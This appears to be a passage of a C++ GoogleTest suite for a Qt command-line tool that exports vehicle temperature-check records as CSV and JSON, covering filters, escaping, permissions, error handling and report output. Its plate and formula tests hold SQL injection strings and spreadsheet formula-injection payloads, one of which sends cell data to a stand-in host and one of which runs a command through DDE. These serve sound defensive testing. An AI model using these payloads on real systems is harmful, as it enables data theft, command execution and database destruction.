/*
 * Runs the vorel-afericao command-line tool as a child process and compares its exit status,
 * output and messages with what the database holds. One TestDatabase serves the whole suite, and
 * run() starts the tool against it with a controlled environment. The expected rows come from
 * separate SQL through the "Check" connection, which SetUp points at the same database. Tests that
 * write to a row leave it changed for the tests after them, so expectations are queried when
 * needed. The output is read back by parseCsv or by Qt's JSON parser, never compared line by line,
 * because fields may contain line breaks.
 */
#include "AmbienteFerramenta.h"
#include "TestDatabase.h"
#include "VorelVersion.h"
#include "db/Database.h"
#include "db/Query.h"
#include <QDir>
#include <QFile>
#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>
#include <QMap>
#include <QProcess>
#include <QRegularExpression>
#include <QTemporaryDir>
#include <csignal>
#include <functional>
#include <gtest/gtest.h>
#include <sys/resource.h>
#include <sys/stat.h>

namespace {

// A status of 0 or more is the tool's own exit code. -1 means that it did not end normally and -2
// that it was still running when the time ran out, so neither can be mistaken for an expected 0 or
// 2.
struct Saida {
    int status = -1;
    QByteArray out, err;
};

// RFC 4180 records; fields may hold commas, quotes and line breaks.
QList<QStringList> parseCsv(const QString& text)
{
    // Goes through the text once, with "quoted" telling whether commas and line ends are data or
    // separators. The text "a ""b""",c followed by CRLF gives one record with two fields: a "b"
    // and c.
    QList<QStringList> records;
    QStringList record;
    QString field;
    bool quoted = false;
    for (qsizetype i = 0; i < text.size(); ++i) {
        const QChar c = text[i];
        if (quoted) {
            // The doubled quote has to be tested before the single one, otherwise its first half
            // would close the field.
            if (c == '"' && i + 1 < text.size() && text[i + 1] == '"') { field += '"'; ++i; }
            else if (c == '"') quoted = false;
            else field += c;
        } else if (c == '"') {
            quoted = true;
        } else if (c == ',') {
            record << field;
            field.clear();
        } else if (c == '\r' && i + 1 < text.size() && text[i + 1] == '\n') {
            // Only CR and LF together, outside quotes, end a record. One of them alone is kept as
            // part of the field, so output with bare line feeds would show up as too few records.
            record << field;
            records << record;
            record.clear();
            field.clear();
            ++i;
        } else {
            field += c;
        }
    }
    // Something left over here means that the text did not end with CRLF. An empty text leaves
    // nothing over and gives no records.
    EXPECT_TRUE(record.isEmpty() && field.isEmpty()) << "last record without CRLF";
    return records;
}

}  // namespace

// The tool against a clone of the demo database, checked against plain SQL
// written independently of the measurement statement.
class AfericaoExportTest : public testing::Test {
protected:
    // One database for all tests of the suite. The pointer is static because both the suite's
    // set-up and run() are static.
    static void SetUpTestSuite() { server = new TestDatabase; }
    static void TearDownTestSuite() { delete server; }

    void SetUp() override
    {
        check.DatabaseName = "Check";
        // The control queries log in as postgres and not as the tool's user, so that user's own
        // restrictions do not shape the expected rows.
        check.setParams({"SERVER NAME=" + server->conninfo("postgres")});
    }

    // `inChild` runs in the tool's process before it starts (limits, signals).
    static Saida run(const QStringList& arguments, const QProcessEnvironment& extra = {}, bool withConninfo = true,
                   const QStringList& unset = {}, std::function<void()> inChild = {}, int waitMs = 60000)
    {
        QProcess process;
        // Limits and ignored signals survive the start of the new program, so the tool runs under
        // them while the test process keeps its own. The modifier has to be set before start().
        if (inChild) process.setChildProcessModifier(inChild);
        // The order matters: first the tool's basic environment, then the test's values over it,
        // and the removals last, so a key listed in "unset" is gone whatever set it.
        QProcessEnvironment env = ambienteDaFerramenta(home);
        for (const QString& key : extra.keys()) env.insert(key, extra.value(key));
        for (const QString& key : unset) env.remove(key);
        process.setProcessEnvironment(env);
        QStringList args = arguments;
        // Tests that log in as somebody else, or check how the tool finds its server, switch this
        // off and pass their own settings.
        if (withConninfo) args << "--conninfo" << server->conninfo("vorel_admin");
        process.start(VOREL_AFERICAO, args);
        if (!process.waitForFinished(waitMs)) {
            // The second wait lets the killed process really end before the QProcess object is
            // destroyed.
            process.kill();
            process.waitForFinished();
            return {-2, {}, "still running after " + QByteArray::number(waitMs) + " ms"};
        }
        // The exit code has a meaning only after a normal exit, so a crash is reported as -1.
        return {process.exitStatus() == QProcess::NormalExit ? process.exitCode() : -1, process.readAllStandardOutput(),
                process.readAllStandardError()};
    }

    // The identifiers are sorted because expectedIds gives them in ascending order: the comparison
    // is about which rows came out, duplicates included, and not about their order.
    static QList<int> idsOfJson(const QByteArray& out)
    {
        QJsonParseError error;
        const QJsonDocument doc = QJsonDocument::fromJson(out, &error);
        EXPECT_EQ(error.error, QJsonParseError::NoError) << out.left(200).toStdString();
        QList<int> ids;
        for (const QJsonValue& row : doc.array()) ids << row.toObject()["id_equipamento_ctl_temperatura"].toInt();
        std::sort(ids.begin(), ids.end());
        return ids;
    }

    // What a user sees: measurements of the company with a carrier, optionally
    // only each vehicle's highest identifier among all its measurements, of every
    // company (whatever the user may see), optionally one plate.
    QList<int> expectedIds(int company, int scope, const QString& plate)
    {
        // A scope of 0 means all measurements, and an empty plate means no plate filter. The inner
        // query has no company condition: if a vehicle has measurement 40 in company 1 and 55 in
        // company 2, company 1 lists nothing for it under the latest scope.
        TQuery q;
        q.DatabaseName = "Check";
        q.SQL.setText(R"SQL(
select c.id_equipamento_ctl_temperatura id
  from vorel_fro.equipamento_ctl_temperatura c
  join vorel_fro.equipamento e on e.codigo_equipamento = c.codigo_equipamento
 where c.codigo_empresa = :empresa
   and c.sequencial_transportadora is not null
   and (:escopo = 0 or c.id_equipamento_ctl_temperatura =
        (select max(c2.id_equipamento_ctl_temperatura) from vorel_fro.equipamento_ctl_temperatura c2
          where c2.codigo_equipamento = c.codigo_equipamento))
   and (:placa = '' or e.numero_placa = :placa)
 order by 1)SQL");
        q.ParamByName("empresa").setAsInteger(company);
        q.ParamByName("escopo").setAsInteger(scope);
        q.ParamByName("placa").setAsString(plate);
        q.Open();
        QList<int> ids;
        for (q.First(); !q.Eof(); q.Next()) ids << int(q.FieldByName("id").AsInteger());
        return ids;
    }

    // The plate with the most measurements in the company. Equal counts are settled by the plate
    // itself, so the choice is the same at each run.
    QString busiestPlate(int company)
    {
        TQuery q;
        q.DatabaseName = "Check";
        q.SQL.setText("select e.numero_placa from vorel_fro.equipamento_ctl_temperatura c "
                      "join vorel_fro.equipamento e on e.codigo_equipamento = c.codigo_equipamento "
                      "where c.codigo_empresa = :empresa group by e.numero_placa order by count(*) desc, 1 limit 1");
        q.ParamByName("empresa").setAsInteger(company);
        q.Open();
        return q.FieldByName("numero_placa").AsString();
    }

    static TestDatabase* server;
    static QTemporaryDir home;
    TDatabase check;
};
TestDatabase* AfericaoExportTest::server = nullptr;
QTemporaryDir AfericaoExportTest::home;

// Compares the exported identifiers with the control query for two companies, both scopes, and
// with and without a plate: eight runs of the tool.
TEST_F(AfericaoExportTest, ListsWhatTheListShowsForEachScopeAndPlate)
{
    for (int company : {1, 4}) {
        const QString plate = busiestPlate(company);
        for (const char* scopeName : {"all", "latest"}) {
            const int scope = QLatin1String(scopeName) == "all" ? 0 : 1;
            for (const QString& p : {QString(), plate}) {
                SCOPED_TRACE(QString("company %1 scope %2 plate %3").arg(company).arg(QString(scopeName), p).toStdString());
                QStringList args = {"export", "--company", QString::number(company), "--scope", scopeName, "--format", "json"};
                // Without a plate the option is left out altogether, since the empty text stands
                // for "no filter" only in the control query.
                if (!p.isEmpty()) args << "--plate" << p;
                const Saida r = run(args);
                ASSERT_EQ(r.status, 0) << r.err.toStdString();
                const QList<int> expected = expectedIds(company, scope, p);
                // Two empty lists would be equal too, so each combination must have rows for the
                // comparison to mean something.
                EXPECT_FALSE(expected.isEmpty());
                EXPECT_EQ(idsOfJson(r.out), expected);
            }
        }
    }
}

// --id is combined with the scope and does not override it: an older measurement is found under
// "all" but gives an empty result under "latest".
TEST_F(AfericaoExportTest, IdPrintsTheOneRowOfTheReport)
{
    const QList<int> all = expectedIds(1, 0, {});
    const QList<int> latest = expectedIds(1, 1, {});
    ASSERT_FALSE(all.isEmpty());
    const int latestId = latest.first();
    int olderId = 0;
    // An identifier in the full list but not among the latest belongs to a vehicle with a later
    // measurement, possibly one made in another company.
    for (int id : all)
        if (!latest.contains(id)) { olderId = id; break; }
    ASSERT_NE(olderId, 0);

    struct Caso { QString scope; int id; QList<int> rows; };
    const Caso casos[] = {
        {"all", olderId, {olderId}},
        {"latest", latestId, {latestId}},
        {"latest", olderId, {}},  // no longer the latest of its vehicle
    };
    for (const Caso& c : casos) {
        const Saida r = run({"export", "--company", "1", "--scope", c.scope, "--id", QString::number(c.id), "--format", "json"});
        // Finding no row is not an error: the tool still exits with 0 and prints an empty JSON
        // array.
        ASSERT_EQ(r.status, 0) << r.err.toStdString();
        EXPECT_EQ(idsOfJson(r.out), c.rows) << c.scope.toStdString() << " " << c.id;
    }
}

TEST_F(AfericaoExportTest, CsvIsRfc4180WithNeutralNumbersAndIsoDates)
{
    // No --format is given, so this also fixes CSV as the default format.
    const Saida r = run({"export", "--company", "1", "--scope", "all"});
    ASSERT_EQ(r.status, 0) << r.err.toStdString();
    const QList<QStringList> records = parseCsv(QString::fromUtf8(r.out));
    // One record more than there are measurements, for the header. Counting records instead of
    // text lines matters because an observation may span several lines.
    ASSERT_EQ(records.size(), expectedIds(1, 0, {}).size() + 1);
    const QStringList header = records.first();
    ASSERT_EQ(header.size(), 46);
    EXPECT_EQ(header.first(), "id_equipamento_ctl_temperatura");
    EXPECT_EQ(header.last(), "descricao_temp_congelado_me");

    const auto column = [&](const char* name) { return header.indexOf(name); };
    // These flags make sure that the demo data really contained a decimal number, a line break and
    // an apostrophe. Without them the checks in the loop could pass on rows that never exercised
    // them.
    bool sawDecimal = false, sawLineBreak = false, sawQuote = false;
    for (const QStringList& record : records.mid(1)) {
        ASSERT_EQ(record.size(), header.size());
        const QString t = record[column("temperatura_veiculo")];
        EXPECT_FALSE(t.contains(',')) << t.toStdString();
        sawDecimal |= t.contains('.');
        EXPECT_TRUE(QRegularExpression("^\\d{4}-\\d\\d-\\d\\d$").match(record[column("data_conferencia")]).hasMatch());
        EXPECT_TRUE(QRegularExpression("^\\d{4}-\\d\\d-\\d\\dT\\d\\d:\\d\\d:\\d\\d$")
                        .match(record[column("data_hora_finalizacao")]).hasMatch());
        sawLineBreak |= record[column("observacao")].contains('\n');
        sawQuote |= record[column("nome_motorista")].contains('\'');
        // The two blanks at the end belong to the expected text, so the export must not collapse
        // or trim them.
        EXPECT_TRUE(record[column("descricao_temp_resfriado")].startsWith("Temperatura esperada de 0 à 7 Cº  "));
    }
    EXPECT_TRUE(sawDecimal);
    EXPECT_TRUE(sawLineBreak);
    EXPECT_TRUE(sawQuote);
}

// Texts with the characters each format must escape come back as stored, in CSV
// and in JSON; a null column stays empty in CSV and null in JSON.
TEST_F(AfericaoExportTest, TextsNeedingEscapesComeBackAsStored)
{
    // The observation mixes quotes, a backslash, a comma, a semicolon and a line feed. CSV has to
    // quote the field and double its quotes, while JSON has to escape quotes, backslash and line
    // feed; both must read back as the same text.
    const QString observacao = QStringLiteral("Lacre \"A\\B\", conferido;\nsegunda linha");
    const QString motorista = QStringLiteral("Aspas \"duplas\"");
    const QString id = QString::number(expectedIds(1, 0, {}).first());
    TQuery grava;
    grava.DatabaseName = "Check";
    grava.SQL.setText("update vorel_fro.equipamento_ctl_temperatura set observacao = :observacao, "
                      "nome_motorista = :motorista, odometro_horimetro = null "
                      "where id_equipamento_ctl_temperatura = :id");
    grava.ParamByName("observacao").setAsString(observacao);
    grava.ParamByName("motorista").setAsString(motorista);
    grava.ParamByName("id").setAsInteger(id.toInt());
    grava.ExecSQL();

    const Saida csv = run({"export", "--company", "1", "--scope", "all", "--id", id});
    ASSERT_EQ(csv.status, 0) << csv.err.toStdString();
    const QList<QStringList> records = parseCsv(QString::fromUtf8(csv.out));
    // The header and the one measurement; the line feed inside the observation must not count as
    // the end of a record.
    ASSERT_EQ(records.size(), 2);
    const QStringList& header = records[0];
    EXPECT_EQ(records[1][header.indexOf("observacao")], observacao);
    EXPECT_EQ(records[1][header.indexOf("nome_motorista")], motorista);
    // CSV cannot tell a null from an empty text, so the field is merely empty here. The JSON check
    // at the end tells the two apart.
    EXPECT_EQ(records[1][header.indexOf("odometro_horimetro")], "");

    const Saida json = run({"export", "--company", "1", "--scope", "all", "--id", id, "--format", "json"});
    ASSERT_EQ(json.status, 0) << json.err.toStdString();
    QJsonParseError erro;
    const QJsonArray rows = QJsonDocument::fromJson(json.out, &erro).array();
    ASSERT_EQ(erro.error, QJsonParseError::NoError) << erro.errorString().toStdString();
    ASSERT_EQ(rows.size(), 1);
    const QJsonObject row = rows[0].toObject();
    EXPECT_EQ(row["observacao"].toString(), observacao);
    EXPECT_EQ(row["nome_motorista"].toString(), motorista);
    EXPECT_TRUE(row["odometro_horimetro"].isNull());
}

TEST_F(AfericaoExportTest, PlateTextIsMatchedLiterally)
{
    // These texts hold quotes, SQL and the "%" wildcard. Compared as plain text none of them
    // equals a plate, so each run succeeds with the header alone; used as a pattern, "%" would
    // match every plate.
    const QStringList plates = {"ABC-1234' OR '1'='1", "%", "ABC%", "'; drop table vorel_fro.equipamento_ctl_temperatura; --",
                                "\"ABC-1234\""};
    for (const QString& plate : plates) {
        const Saida r = run({"export", "--company", "1", "--scope", "all", "--plate", plate});
        ASSERT_EQ(r.status, 0) << plate.toStdString() << ": " << r.err.toStdString();
        EXPECT_EQ(parseCsv(QString::fromUtf8(r.out)).size(), 1) << plate.toStdString();  // the header alone
    }
    EXPECT_FALSE(expectedIds(1, 0, {}).isEmpty());  // the table is still there
}

// The tool reads for a company only what the login user may see in the forms: every
// command that names a company refuses one the user may not use, alike.
TEST_F(AfericaoExportTest, ACompanyTheUserMayNotUseIsRefusedAndNothingWritten)
{
    struct Caso { const char* user; const char* company; };
    const Caso casos[] = {{"vorel_consulta", "4"}, {"vorel_admin", "777"}};
    for (const char* command : {"export", "due", "drift"}) {
        for (const Caso& c : casos) {
            for (const char* format : {"csv", "json"}) {
                SCOPED_TRACE(std::string(command) + " " + c.user + " " + c.company + " " + format);
                // The connection string is passed here because the login changes from case to
                // case, so run() must not add the administrator's.
                const Saida r = run({command, "--company", c.company, "--format", format, "--conninfo",
                                     server->conninfo(c.user)}, {}, false);
                EXPECT_EQ(r.status, 2);
                // The whole error output is compared, so the refusal has to be this one line,
                // without the usage text. Empty standard output means that not even a CSV header
                // was printed before the check.
                EXPECT_EQ(QString::fromUtf8(r.err),
                          QStringLiteral("vorel-afericao %1: O usuário %2 não tem permissão para trabalhar com a empresa %3.\n")
                              .arg(command, c.user, c.company));
                EXPECT_TRUE(r.out.isEmpty());
            }
        }
    }
    // The same user still exports the companies it may use.
    const Saida permitida = run({"export", "--company", "3", "--format", "json", "--scope", "all", "--conninfo",
                                 server->conninfo("vorel_consulta")}, {}, false);
    ASSERT_EQ(permitida.status, 0) << permitida.err.toStdString();
    EXPECT_EQ(idsOfJson(permitida.out), expectedIds(3, 0, {}));
}

TEST_F(AfericaoExportTest, BadArgumentsAndDatabaseErrorsExitWithStatus2)
{
    struct Caso { QStringList args; const char* message; bool usage; };
    const Caso casos[] = {
        {{"export", "--company", "1", "--colour", "red"}, "unknown option --colour", true},
        {{"export", "--scope", "all"}, "--company is required", true},
        {{"export", "--company", "um"}, "--company needs an integer", true},
        {{"export", "--company", "1.5"}, "--company needs an integer", true},
        {{"export", "--company", "1", "--scope", "todas"}, "--scope is all or latest", true},
        {{"export", "--company", "1", "--format", "xml"}, "--format is csv or json", true},
        {{"export", "--company", "1", "--id"}, "--id needs a value", true},
        {{"export", "--company", "1", "--company", "2"}, "--company given twice", true},
        {{"export", "--company", "1", "--id", "5", "--plate", "X"}, "cannot be combined", true},
        {{"exporta", "--company", "1"}, "unknown command exporta", true},
        {{}, "usage: vorel-afericao export", true},
    };
    // No connection string is passed, so these messages must come from the arguments alone, before
    // a server is needed. Each case also expects the usage text, and nothing on standard output.
    for (const Caso& c : casos) {
        const Saida r = run(c.args, {}, false);
        EXPECT_EQ(r.status, 2) << c.args.join(' ').toStdString();
        EXPECT_TRUE(r.err.contains(c.message)) << r.err.toStdString();
        EXPECT_EQ(r.err.contains("usage: vorel-afericao export --company N"), c.usage) << r.err.toStdString();
        EXPECT_TRUE(r.out.isEmpty());
    }

    QProcessEnvironment wrongRole;
    // Replaces the role password of the basic environment, while the login itself stays valid. The
    // error has to name the role but must not repeat the password that was tried.
    wrongRole.insert("VOREL_ROLE_PASSWORD", "ERRADA");
    const Saida role = run({"export", "--company", "1"}, wrongRole);
    EXPECT_EQ(role.status, 2);
    EXPECT_TRUE(role.err.contains("Senha do papel VOREL_USER inválida.")) << role.err.toStdString();
    EXPECT_FALSE(role.err.contains("ERRADA"));

    // The host is a directory that does not exist, so the connection fails at once without any
    // network.
    const Saida noServer = run({"export", "--company", "1", "--conninfo", "host=/nonexistent dbname=x"}, {}, false);
    EXPECT_EQ(noServer.status, 2);
    EXPECT_FALSE(noServer.err.isEmpty());

    // With neither an option nor a setting for the server, the message has to tell the user which
    // settings file was looked for and that it is missing.
    const Saida nothing = run({"export", "--company", "1"}, {}, false);
    EXPECT_EQ(nothing.status, 2);
    EXPECT_TRUE(nothing.err.contains(("No database server: set ServerName in the [Database] section of " +
                                      home.filePath("vorel.ini") + " (missing)")
                                         .toUtf8()))
        << nothing.err.toStdString();
}

TEST_F(AfericaoExportTest, HelpIsAManualPageAndVersionTheBuildsNumber)
{
    // Neither --version nor --help gets a connection string, so both must work on a machine that
    // has no database configured.
    const Saida version = run({"--version"}, {}, false);
    EXPECT_EQ(version.status, 0);
    EXPECT_EQ(version.out, "vorel-afericao " VOREL_VERSION "\n");
    const Saida help = run({"--help"}, {}, false);
    EXPECT_EQ(help.status, 0) << help.err.toStdString();
    // Each heading is matched together with its line feed, so it has to end its line. The synopsis
    // also fixes the indent of four blanks under the heading.
    for (const char* part : {"NAME\n", "SYNOPSIS\n    vorel-afericao export --company N", "vorel-afericao certificate --id N",
                             "COMMANDS\n", "FILES\n", "/etc/vorel/vorel.ini", "ENVIRONMENT\n", "EXIT STATUS\n"})
        EXPECT_TRUE(help.out.contains(part)) << part;
}

TEST_F(AfericaoExportTest, TakesTheHostsSettingsFromTheEnvironmentOrTheSettingsFile)
{
    // The string names only the socket directory and the database. The user comes from a setting
    // of its own, which is part of what is being tested.
    const QString conninfo = QString("host=%1 dbname=%2").arg(TestDatabase::socketDir(), server->name());
    QProcessEnvironment env;
    env.insert("VOREL_SERVER_NAME", conninfo);
    env.insert("VOREL_USER_NAME", "vorel_consulta");
    // A read-only user sees the same rows: a vehicle whose latest measurement is in a
    // company the user may not see is not listed as of an older one.
    Saida r = run({"export", "--company", "1", "--scope", "latest", "--format", "json"}, env, false);
    ASSERT_EQ(r.status, 0) << r.err.toStdString();
    EXPECT_EQ(idsOfJson(r.out), expectedIds(1, 1, {}));

    // A settings file written on Windows, role password included.
    QTemporaryDir dir;
    const QString path = dir.filePath("vorel.ini");
    QFile file(path);
    ASSERT_TRUE(file.open(QIODevice::WriteOnly));
    // The CRLF line ends have to be stripped by the reader: a carriage return left on the server,
    // user or password value would spoil the login. The Password line is present but empty.
    file.write(QString("[Database]\r\nServerName=%1\r\nUserName=vorel_operador\r\nPassword=\r\n[Role]\r\n"
                       "VorelUserPassword=%2\r\n")
                   .arg(conninfo, qEnvironmentVariable("VOREL_ROLE_PASSWORD"))
                   .toUtf8());
    file.close();
    // The file holds a password, so it is made readable and writable for its owner only.
    file.setPermissions(QFile::ReadOwner | QFile::WriteOwner);
    QProcessEnvironment fromFile;
    fromFile.insert("VOREL_SETTINGS", path);
    // The role password is taken out of the environment, so the run can succeed only with the one
    // in the settings file.
    r = run({"export", "--company", "1", "--scope", "all", "--format", "json"}, fromFile, false, {"VOREL_ROLE_PASSWORD"});
    ASSERT_EQ(r.status, 0) << r.err.toStdString();
    EXPECT_EQ(idsOfJson(r.out), expectedIds(1, 0, {}));
}

// A text cell a spreadsheet would run as a formula starts with an apostrophe
// in the CSV; numbers stay numbers, and JSON keeps the text as stored.
TEST_F(AfericaoExportTest, SpreadsheetFormulasInTextCellsAreNeutralised)
{
    const QString id = QString::number(expectedIds(1, 0, {}).first());
    // The text columns the row shows: three of the measurement, and the
    // carrier's name through its own table; every character a formula starts with.
    struct Caso { const char* coluna; const char* tabela; const char* chave; QString gravado, csv; };
    const char* const medicao = "vorel_fro.equipamento_ctl_temperatura";
    const char* const daMedicao = "id_equipamento_ctl_temperatura = :id";
    // One text for each leading character: equals, plus, tab, carriage return, at and minus. The
    // expected CSV text is the stored one with a single apostrophe in front and nothing else
    // changed.
    const Caso casos[] = {
        {"nome_motorista", medicao, daMedicao,
         "=HYPERLINK(\"http://x.example/?\"&A1,\"ver\")", "'=HYPERLINK(\"http://x.example/?\"&A1,\"ver\")"},
        {"nome_motorista", medicao, daMedicao, "+55 11 4004-1234", "'+55 11 4004-1234"},
        {"observacao", medicao, daMedicao, "\t=1+1", "'\t=1+1"},
        {"observacao", medicao, daMedicao, "\r=1+1", "'\r=1+1"},
        {"marca_equipamento_frio", medicao, daMedicao, "@SUM(1+1)*cmd|' /C calc'!A0", "'@SUM(1+1)*cmd|' /C calc'!A0"},
        {"razao_transportadora", "vorel_ven.transportadora",
         "sequencial_transportadora = (select sequencial_transportadora from vorel_fro.equipamento_ctl_temperatura "
         "where id_equipamento_ctl_temperatura = :id)",
         "-2+3", "'-2+3"},
    };
    TQuery grava;
    grava.DatabaseName = "Check";
    // A negative number is no formula: it stays a number.
    grava.SQL.setText("update vorel_fro.equipamento_ctl_temperatura set temperatura_veiculo = -18.5 "
                      "where id_equipamento_ctl_temperatura = :id");
    grava.ParamByName("id").setAsInteger(id.toInt());
    grava.ExecSQL();
    for (const Caso& c : casos) {
        SCOPED_TRACE(c.gravado.toStdString());
        // The export calls the carrier's name razao_transportadora, but its own table stores it as
        // razao_social, so the update needs the other name.
        const QString coluna = QString(c.coluna) == "razao_transportadora" ? "razao_social" : c.coluna;
        // Table, column and condition cannot be bound as parameters, so they are put into the
        // statement from the fixed list above. The text itself is bound and arrives exactly as
        // written.
        grava.SQL.setText(QStringLiteral("update %1 set %2 = :v where %3").arg(c.tabela, coluna, c.chave));
        grava.ParamByName("v").setAsString(c.gravado);
        grava.ParamByName("id").setAsInteger(id.toInt());
        grava.ExecSQL();

        const Saida csv = run({"export", "--company", "1", "--scope", "all", "--id", id});
        ASSERT_EQ(csv.status, 0) << csv.err.toStdString();
        const QList<QStringList> records = parseCsv(QString::fromUtf8(csv.out));
        ASSERT_EQ(records.size(), 2);
        const QStringList& header = records[0];
        EXPECT_EQ(records[1][header.indexOf(c.coluna)], c.csv);
        // Both this number and the text "-2+3" begin with a minus. Only the text gets an
        // apostrophe, so the column's type decides and not the first character alone.
        EXPECT_EQ(records[1][header.indexOf("temperatura_veiculo")], "-18.5");

        const Saida json = run({"export", "--company", "1", "--scope", "all", "--id", id, "--format", "json"});
        ASSERT_EQ(json.status, 0) << json.err.toStdString();
        const QJsonObject row = QJsonDocument::fromJson(json.out).array().at(0).toObject();
        // JSON is compared with the stored text, without the apostrophe, and the temperature has
        // to be a JSON number.
        EXPECT_EQ(row[c.coluna].toString(), c.gravado);
        EXPECT_EQ(row["temperatura_veiculo"].toDouble(), -18.5);
    }
}

// --output writes the file whole or not at all: a disk that fills up (a file
// size limit here) is an error and leaves nothing behind.
TEST_F(AfericaoExportTest, OutputIsWrittenWholeOrNotAtAll)
{
    QTemporaryDir dir;
    const QString arquivo = dir.filePath("export.csv");
    const Saida inteira = run({"export", "--company", "1", "--scope", "all", "--output", arquivo});
    ASSERT_EQ(inteira.status, 0) << inteira.err.toStdString();
    // With --output the rows go to the file only; standard output stays empty.
    EXPECT_TRUE(inteira.out.isEmpty());
    QFile escrito(arquivo);
    ASSERT_TRUE(escrito.open(QIODevice::ReadOnly));
    // A second run without --output gives the reference, so the file must hold the same bytes that
    // would have been printed.
    EXPECT_EQ(escrito.readAll(), run({"export", "--company", "1", "--scope", "all"}).out);
    escrito.close();
    // The directory has to be empty before the failing run, or the check for leftovers would find
    // this file.
    QFile::remove(arquivo);

    const Saida cheio = run({"export", "--company", "1", "--scope", "all", "--output", arquivo}, {}, true, {}, [] {
        // A limit of 1024 bytes is far below the size of the export. Going past it raises SIGXFSZ,
        // which ends a process by default; with the signal ignored the write fails with an error
        // instead, and the tool gets the chance to report it.
        const rlimit limite{1024, 1024};
        setrlimit(RLIMIT_FSIZE, &limite);
        signal(SIGXFSZ, SIG_IGN);
    });
    EXPECT_EQ(cheio.status, 2);
    EXPECT_TRUE(cheio.err.contains("cannot write")) << cheio.err.toStdString();
    // Hidden files are listed too, so a temporary file under a dotted name would also be noticed.
    EXPECT_EQ(QDir(dir.path()).entryList(QDir::Files | QDir::Hidden), QStringList()) << "a part of a file was left";
}

// The settings file must be a regular file of a sane size: a FIFO in its place
// is refused at once, a huge file without being read.
TEST_F(AfericaoExportTest, ASettingsFileThatIsNoRegularFileOrTooLargeIsRefused)
{
    QTemporaryDir dir;
    const QString fifo = dir.filePath("fifo.ini"), grande = dir.filePath("grande.ini");
    // Opening a FIFO for reading normally blocks until somebody writes to it, and nobody does
    // here. A tool that simply opened it would hang and be reported as -2 after the ten seconds
    // allowed below.
    ASSERT_EQ(mkfifo(QFile::encodeName(fifo).constData(), 0600), 0);
    QFile f(grande);
    ASSERT_TRUE(f.open(QIODevice::WriteOnly));
    // Only the size is set, so the file claims 300 MB without that much data being written.
    ASSERT_TRUE(f.resize(300LL * 1024 * 1024));
    f.close();
    struct Caso { QString caminho; const char* mensagem; };
    for (const Caso& c : {Caso{fifo, "não é um arquivo comum"}, Caso{grande, "maior que"}}) {
        QProcessEnvironment env;
        env.insert("VOREL_SETTINGS", c.caminho);
        const Saida r = run({"export", "--company", "1"}, env, false, {}, [] {
            // The address space is limited to 512 MB. Loading the 300 MB and turning them into
            // UTF-16 text, which takes twice as much again, would not fit, so a clear message
            // shows that the size was checked first.
            const rlimit memoria{512LL * 1024 * 1024, 512LL * 1024 * 1024};
            setrlimit(RLIMIT_AS, &memoria);
        }, 10000);
        EXPECT_EQ(r.status, 2) << c.caminho.toStdString() << ": " << r.err.toStdString();
        EXPECT_TRUE(QString::fromUtf8(r.err).contains(QString::fromUtf8(c.mensagem))) << r.err.toStdString();
    }
}

TEST_F(AfericaoExportTest, DueAndDriftPrintTheFleetRows)
{
    // The company's vehicles in service, from plain SQL.
    TQuery q;
    q.DatabaseName = "Check";
    q.SQL.setText("select codigo_equipamento from vorel_fro.equipamento where codigo_empresa = 1 "
                  "and ativo_inativo = 'A' and situacao_bloqueio = 'D' and data_baixa is null order by 1");
    q.Open();
    QList<int> emServico;
    for (q.First(); !q.Eof(); q.Next()) emServico << int(q.FieldByName("codigo_equipamento").AsInteger());

    // ABC-1234 (vehicle 1) was last checked 25 days ago; company 1 checks every 30.
    struct Caso { QStringList within; const char* descricao; };
    // Both runs see the same vehicle with 30 - 25 = 5 days left. Under the default warning period
    // that counts as "A vencer"; with --within 4 it is "Em dia", because 5 is more than 4.
    for (const Caso& c : {Caso{{}, "A vencer"}, Caso{{"--within", "4"}, "Em dia"}}) {
        Saida r = run(QStringList{"due", "--company", "1", "--format", "json"} + c.within);
        ASSERT_EQ(r.status, 0) << r.err.toStdString();
        const QJsonArray rows = QJsonDocument::fromJson(r.out).array();
        QList<int> veiculos;
        // Overdue and failed first, then due, valid, never measured.
        const QMap<int, int> ordem{{1, 0}, {5, 0}, {2, 1}, {3, 2}, {4, 3}};
        // The highest rank seen so far, which may not fall from one row to the next. Situations 5,
        // 1, 2, 3 have the ranks 0, 0, 1, 2 and pass; 2 followed by 1 goes from rank 1 back to 0
        // and fails.
        int ultima = 0;
        QMap<QString, int> porSituacao;
        for (const QJsonValue& v : rows) {
            const QJsonObject row = v.toObject();
            veiculos << row["codigo_equipamento"].toInt();
            // An unknown situation has to stop the test here, because looking it up in the map
            // would quietly give rank 0, the same as overdue.
            ASSERT_TRUE(ordem.contains(row["situacao"].toInt())) << row["situacao"].toInt();
            EXPECT_GE(ordem[row["situacao"].toInt()], ultima) << row["placa"].toString().toStdString();
            ultima = ordem[row["situacao"].toInt()];
            // Counted from the rows themselves, to be compared with the totals that the tool
            // writes to standard error.
            ++porSituacao[row["descricao_situacao"].toString()];
            // The demo's JDN-4033 failed its latest check (10 Cº): never valid.
            if (row["placa"].toString() == "JDN-4033") {
                EXPECT_EQ(row["descricao_situacao"].toString(), "Reprovada");
            }
            if (row["codigo_equipamento"].toInt() == 1) {
                EXPECT_EQ(row["descricao_situacao"].toString(), c.descricao);
                EXPECT_EQ(row["dias_restantes"].toInt(), 5);
                EXPECT_EQ(row["placa"].toString(), "ABC-1234");
            }
        }
        // The rows come grouped by situation, so they are sorted before the comparison. Equal
        // lists mean that each vehicle in service appears exactly once, whether it was ever
        // measured or not.
        std::sort(veiculos.begin(), veiculos.end());
        EXPECT_EQ(veiculos, emServico);
        // A situation without rows counts as 0 in the map, so the summary is expected to say
        // "Reprovadas: 0;" rather than leave the entry out.
        EXPECT_TRUE(QString::fromUtf8(r.err).contains(QString("Reprovadas: %1;").arg(porSituacao["Reprovada"])))
            << r.err.toStdString();
        EXPECT_TRUE(QString::fromUtf8(r.err).contains(QString("Em dia: %1;").arg(porSituacao["Em dia"])))
            << r.err.toStdString();
    }

    // Its 36 checks of the year, each with both temperatures.
    const QDate hoje = QDate::currentDate();
    // The two dates are written differently on purpose, day first with slashes and ISO, so one run
    // covers both accepted forms. Going back 400 days takes in the whole year of checks.
    Saida r = run({"drift", "--company", "1", "--from", hoje.addDays(-400).toString("dd/MM/yyyy"), "--to",
                   hoje.toString(Qt::ISODate), "--format", "csv"});
    ASSERT_EQ(r.status, 0) << r.err.toStdString();
    const QList<QStringList> csv = parseCsv(QString::fromUtf8(r.out));
    ASSERT_FALSE(csv.isEmpty());
    EXPECT_EQ(csv[0], QStringList({"codigo_equipamento", "placa", "descricao_equipamento", "afericoes", "media_diferenca",
